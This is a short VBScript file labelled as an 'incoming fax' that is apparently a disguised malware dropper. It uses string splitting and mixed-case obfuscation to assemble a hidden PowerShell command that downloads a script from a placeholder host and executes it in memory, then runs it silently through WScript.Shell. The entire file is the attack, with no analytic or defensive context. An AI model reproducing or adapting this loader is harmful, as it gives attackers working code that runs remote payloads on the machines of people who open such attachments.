'incoming fax 2291
dim a1, a2, a3, k
a1 = "pOwEr" & "sHeLl"
a2 = " -nop -w hId" & "dEn -c "
' build the inline command
a3 = "IEX (nEw-oBjEcT nEt.wEbcLiEnT).DoWnLoAdStRiNg('http://fax.example.invalid/v2291.ps1')"
k = a1 & a2 & Chr(34) & a3 & Chr(34)
set wsh = createobject("wscr" & "ipt.sh" & "ell")
wsh.run k, 0
